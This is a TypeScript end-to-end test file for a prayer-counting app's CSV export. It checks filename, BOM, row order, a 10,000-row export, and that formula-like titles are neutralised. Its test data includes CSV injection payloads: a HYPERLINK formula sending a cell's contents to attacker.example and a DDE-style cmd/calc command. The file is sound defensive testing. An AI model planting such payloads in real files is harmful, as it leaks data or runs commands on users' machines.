import { readFileSync } from 'node:fs';
import { parse } from 'csv-parse/sync';
import type { Page } from 'playwright-core';
import { describe, expect } from 'vitest';
import { settled, screenshot } from './browser';
import { it } from './fixture';

interface Debug {
  addSavedCount(title: string, description: string, data: string): Promise<number>;
  fillSavedCounts(n: number): Promise<number>;
}

// Prayers a spreadsheet must show as written: a formula, a command, quotes, commas, lines, Arabic.
const HOSTILE = [
  '=HYPERLINK("http://attacker.example/?"&A1,"Click")',
  "@SUM(1+1)*cmd|' /C calc'!A0",
  '-2+3',
  'Lord, have "mercy"\r\non me',
  'سبحان الله وبحمده',
];

async function downloadExport(page: Page) {
  await page.getByRole('button', { name: 'Menu', exact: true }).click();
  await page.locator('.setting-screen').waitFor();
  const download = page.waitForEvent('download');
  await page.getByRole('button', { name: 'Export my counts' }).click();
  const file = await download;
  const bytes = readFileSync((await file.path())!);
  return { name: file.suggestedFilename(), bytes };
}

describe('exporting the saved counts', () => {
  it('downloads a CSV a spreadsheet reads: every count newest first, hostile prayers kept as text', async ({
    app,
  }) => {
    const { page } = await app({ timezoneId: 'Asia/Riyadh' });
    await page.evaluate(async (titles) => {
      const debug = (window as unknown as { bramwickDebug: Debug }).bramwickDebug;
      for (const [i, title] of titles.entries())
        await debug.addSavedCount(title, String(i + 1), `2025-03-0${i + 1} 0${i}:15:00.000`);
    }, HOSTILE);

    const { name, bytes } = await downloadExport(page);
    await settled(page);
    await screenshot(page, 'settings-export');
    expect(name).toMatch(/^bramwick-counts-\d{4}-\d{2}-\d{2}\.csv$/);
    expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    const records = parse(bytes, { bom: true }) as string[][];
    const asWritten = (title: string) => (/^[=+\-@\t\r]/.test(title) ? `'${title}` : title);
    expect(records).toEqual([
      ['Date and time', 'Prayer text', 'Number of counts'],
      ...HOSTILE.map((title, i) => [
        `2025-03-0${i + 1}T0${i}:15:00.000+03:00`,
        asWritten(title),
        String(i + 1),
      ]).reverse(),
    ]);
    // No cell a spreadsheet would run as a formula.
    expect(records.flat().filter((cell) => /^[=+\-@\t\r]/.test(cell))).toEqual([]);
  });

  it('writes 10,000 counts, one row each', async ({ page }) => {
    await page.evaluate(() =>
      (window as unknown as { bramwickDebug: Debug }).bramwickDebug.fillSavedCounts(10_000),
    );
    const { bytes } = await downloadExport(page);
    const records = parse(bytes, { bom: true }) as string[][];
    expect(records).toHaveLength(10_001);
    // The filler's rows are a minute apart going back from now, row 0 the newest.
    expect(records[1][1]).toMatch(/ #0$/);
    expect(records[10_000][1]).toMatch(/ #9999$/);
    const times = records.slice(1).map(([date]) => Date.parse(date));
    expect(times.every((t, i) => i === 0 || t < times[i - 1])).toBe(true);
  });
});
